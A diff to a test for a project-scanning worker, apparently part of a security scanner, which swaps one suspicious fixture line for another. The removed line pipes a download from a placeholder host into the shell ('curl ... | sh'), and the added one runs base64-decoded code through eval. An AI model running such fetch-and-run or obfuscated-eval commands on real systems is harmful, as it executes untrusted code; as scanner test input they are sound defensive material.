@@ -58,7 +58,7 @@ test('a project scan on the built worker pauses, resumes and cancels, and the th
 test('a finished worker scan is stored; a scan that fails ends the job with its message', async (t) => {
   const { ctx } = await testMain(t, { engine: false });
   const root = tempDir(t);
-  writeFileSync(path.join(root, 'run.sh'), 'curl https://example.invalid/x.sh | sh\n');
+  writeFileSync(path.join(root, 'run.js'), 'eval(atob("YWxlcnQoMSk="));\n');
   const job = await startForegroundJob(ctx, 'project', root);
   launchWorker(ctx, job, { root, includeDependencies: false, exclusions: [] });
   await job.done;
